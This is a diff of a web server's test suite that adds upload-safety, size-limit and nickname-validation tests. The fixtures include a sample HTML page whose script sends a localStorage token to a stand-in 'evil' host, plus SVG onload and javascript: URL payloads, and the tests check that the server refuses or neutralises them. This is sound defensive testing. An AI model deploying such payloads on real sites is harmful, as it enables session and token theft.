@@ -1,15 +1,15 @@
 // @vitest-environment node
 import { createHash } from 'node:crypto';
-import { existsSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
+import { existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { crc32 } from 'node:zlib';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
-import { storeArea } from '../objectStore';
-import { buildApp } from '../server';
+import { MAX_UPLOAD_BYTES, storeArea } from '../objectStore';
+import { buildApp, buildFileApp } from '../server';
 import { StandinState, type User } from '../state';
 import { type CallOptions, client } from '../testClient';
-import { reviewsOf } from './profile';
+import { nicknameRefusal, reviewsOf } from './profile';
 
 let dataDir: string;
 let st: StandinState;
@@ -35,7 +35,10 @@ async function token(): Promise<string> {
   return r.message as string;
 }
 
-function form(fields: Record<string, string>, data = Buffer.from('picture bytes')) {
+/** The first bytes of a JPEG picture, then some text. */
+const jpeg = (text: string) => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.from(text)]);
+
+function form(fields: Record<string, string>, data = jpeg('picture bytes')) {
   const f = new FormData();
   f.append('file', new File([data], 'x.jpg', { type: 'image/jpeg' }));
   for (const [k, v] of Object.entries(fields)) f.append(k, v);
@@ -65,7 +68,7 @@ describe('upload tokens', () => {
 
 describe('form upload', () => {
   it('stores the file under its key and the file host serves it', async () => {
-    const data = Buffer.from('a tiny picture');
+    const data = jpeg('a tiny picture');
     const res = await app.request('/', {
       method: 'POST',
       body: form({ token: await token(), key: KEY, fname: KEY, crc32: String(crc32(data)) }, data),
@@ -73,9 +76,82 @@ describe('form upload', () => {
     expect(res.status).toBe(200);
     expect(await res.json()).toMatchObject({ key: KEY });
     expect(readFileSync(join(dataDir, 'files', KEY))).toEqual(data);
-    const served = await app.request(`/files/${KEY}`);
+    // Not from the client's own origin: only the file host serves it.
+    expect((await app.request(`/files/${KEY}`)).status).toBe(404);
+    const served = await buildFileApp(dataDir).request(`/files/${KEY}`);
     expect(served.status).toBe(200);
     expect(Buffer.from(await served.arrayBuffer())).toEqual(data);
+    expect(Object.fromEntries(served.headers)).toMatchObject({
+      'content-type': 'image/jpeg',
+      'x-content-type-options': 'nosniff',
+      'content-security-policy': 'sandbox',
+    });
+  });
+
+  const page = Buffer.from('<!doctype html><script>fetch("//evil/?t="+localStorage.token)</script>');
+  it.each([
+    ['a page', '1734567890123.html', page, 403],
+    ['a drawing that can hold script', '1734567890123.svg', Buffer.from('<svg onload="alert(1)"/>'), 403],
+    ['a script', '1734567890123.js', Buffer.from('alert(1)'), 403],
+    ['a page named as a picture', KEY, page, 403],
+    ['a video that is a picture', '1734567890123.mp4', jpeg('x'), 403],
+  ])('refuses %s with a live token and stores nothing', async (_, key, data, status) => {
+    const res = await app.request('/', { method: 'POST', body: form({ token: await token(), key }, data) });
+    expect(res.status).toBe(status);
+    expect(existsSync(join(dataDir, 'files', key))).toBe(false);
+  });
+
+  it.each([
+    ['PNG', '1734567890123.png', Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'image/png'],
+    ['MP4', '1734567890123.mp4', Buffer.from('\0\0\0\x18ftypmp42'), 'video/mp4'],
+    ['WebM', '1734567890123.webm', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 1]), 'video/webm'],
+    ['AVI', '1734567890123.avi', Buffer.from('RIFF\0\0\0\0AVI LIST'), 'video/x-msvideo'],
+    ['PDF', '1734567890123.pdf', Buffer.from('%PDF-1.7\n'), 'application/pdf'],
+  ])('takes a %s file and serves it with its own type', async (_, key, data, mime) => {
+    const res = await app.request('/', { method: 'POST', body: form({ token: await token(), key }, data) });
+    expect(res.status).toBe(200);
+    const served = await buildFileApp(dataDir).request(`/files/${key}`);
+    expect(served.headers.get('content-type')).toBe(mime);
+  });
+
+  it('serves a picture the platform wrote itself, to any origin that fetches it', async () => {
+    mkdirSync(join(dataDir, 'files'), { recursive: true });
+    writeFileSync(join(dataDir, 'files', 'pz1a2b3cb.png'), Buffer.from([0x89, 0x50, 0x4e, 0x47]));
+    const served = await buildFileApp(dataDir).request('/files/pz1a2b3cb.png');
+    expect(served.status).toBe(200);
+    expect(served.headers.get('content-type')).toBe('image/png');
+    expect(served.headers.get('access-control-allow-origin')).toBe('*');
+  });
+
+  it('never serves a planted file of another type', async () => {
+    mkdirSync(join(dataDir, 'files'), { recursive: true });
+    writeFileSync(join(dataDir, 'files', '1734567890123.html'), page);
+    expect((await buildFileApp(dataDir).request('/files/1734567890123.html')).status).toBe(404);
+  });
+
+  it('refuses an upload over its limit before reading it', async () => {
+    let read = 0;
+    const body = new ReadableStream({
+      pull(ctrl) {
+        read += 1 << 20;
+        ctrl.enqueue(new Uint8Array(1 << 20));
+        if (read > MAX_UPLOAD_BYTES + (2 << 20)) ctrl.close();
+      },
+    });
+    const res = await app.request('/', {
+      method: 'POST',
+      headers: { 'Content-Type': 'multipart/form-data; boundary=x' },
+      body,
+      duplex: 'half',
+    } as RequestInit);
+    expect(res.status).toBe(413);
+    expect(read).toBeLessThanOrEqual(MAX_UPLOAD_BYTES + (2 << 20));
+    const declared = await app.request('/', {
+      method: 'POST',
+      headers: { 'Content-Length': String(MAX_UPLOAD_BYTES + 1), 'Content-Type': 'multipart/form-data; boundary=x' },
+      body: 'x',
+    });
+    expect(declared.status).toBe(413);
   });
 
   it.each([
@@ -101,9 +177,9 @@ describe('form upload', () => {
   it('never overwrites a stored key', async () => {
     const t = await token();
     expect((await app.request('/', { method: 'POST', body: form({ token: t, key: KEY }) })).status).toBe(200);
-    const again = await app.request('/', { method: 'POST', body: form({ token: t, key: KEY }, Buffer.from('other')) });
+    const again = await app.request('/', { method: 'POST', body: form({ token: t, key: KEY }, jpeg('other')) });
     expect(again.status).toBe(409);
-    expect(readFileSync(join(dataDir, 'files', KEY), 'utf8')).toBe('picture bytes');
+    expect(readFileSync(join(dataDir, 'files', KEY))).toEqual(jpeg('picture bytes'));
   });
 
   it('records each request that reaches it', async () => {
@@ -122,7 +198,7 @@ describe('resumable upload', () => {
     const headers = { Authorization: `UpToken ${t}` };
     const start = await app.request(base, { method: 'POST', headers });
     const { uploadId } = (await start.json()) as { uploadId: string };
-    const chunks = [Buffer.from('first part,'), Buffer.from('second part')];
+    const chunks = [Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 0x2c]), Buffer.from('second part')];
     const parts: { etag: string; partNumber: number }[] = [];
     for (const [i, chunk] of chunks.entries()) {
       const md5 = createHash('md5').update(chunk).digest('hex');
@@ -140,7 +216,7 @@ describe('resumable upload', () => {
       body: JSON.stringify({ parts, fname: key }),
     });
     expect(done.status).toBe(200);
-    expect(readFileSync(join(dataDir, 'files', key), 'utf8')).toBe('first part,second part');
+    expect(readFileSync(join(dataDir, 'files', key))).toEqual(Buffer.concat(chunks));
   });
 
   it('refuses another bucket than the token grants, and a part whose checksum is wrong', async () => {
@@ -155,6 +231,17 @@ describe('resumable upload', () => {
     });
     expect(bad.status).toBe(406);
   });
+
+  it('refuses parts that together pass the upload limit', async () => {
+    const headers = { Authorization: `UpToken ${await token()}` };
+    const { uploadId } = (await (await app.request(base, { method: 'POST', headers })).json()) as { uploadId: string };
+    const half = Buffer.alloc(MAX_UPLOAD_BYTES / 2 + 1);
+    const put = (n: number) => app.request(`${base}/${uploadId}/${n}`, { method: 'PUT', headers, body: half });
+    expect((await put(1)).status).toBe(200);
+    // The same part again replaces itself; a second one would pass the limit.
+    expect((await put(1)).status).toBe(200);
+    expect((await put(2)).status).toBe(413);
+  });
 });
 
 describe('profile updates', () => {
@@ -166,8 +253,19 @@ describe('profile updates', () => {
   });
 
   it.each([
+    ['twenty characters', `${'矿'.repeat(19)}😀`],
+    ['one character', 'a'],
+  ])('takes a nickname of %s', async (_, nick) => {
+    const r = await call('POST', `/api/kmine/tUserInfo/updateUserInfo?nickname=${encodeURIComponent(nick)}`);
+    expect(r.code).toBe(200);
+    expect(user.nickname).toBe(nick);
+  });
+
+  it.each([
     ['nothing to change', '', 303],
     ['an empty nickname', '?nickname=', 303],
+    ['a nickname of zero-width marks only', `?nickname=${encodeURIComponent('\u200b\u200d \ufeff')}`, 303],
+    ['a nickname of 21 characters', `?nickname=${encodeURIComponent('矿'.repeat(21))}`, 2],
     ['a head image that is no web address', `?headImgUrl=${encodeURIComponent('javascript:alert(1)')}`, 2],
   ])('refuses %s', async (_, query, code) => {
     const before = { ...user };
@@ -175,6 +273,14 @@ describe('profile updates', () => {
     expect(user.nickname).toBe(before.nickname);
     expect(user.headImgUrl).toBe(before.headImgUrl);
   });
+});
+
+it.each([
+  ['half of a pair at the end', 'a\ud83d', 2],
+  ['the second half alone', '\ude00b', 2],
+  ['a whole pair', 'a\ud83d\ude00', null],
+])('a nickname with %s: %s', (_, nick, refusal) => {
+  expect(nicknameRefusal(nick)).toBe(refusal);
 });
 
 describe('real-name review', () => {
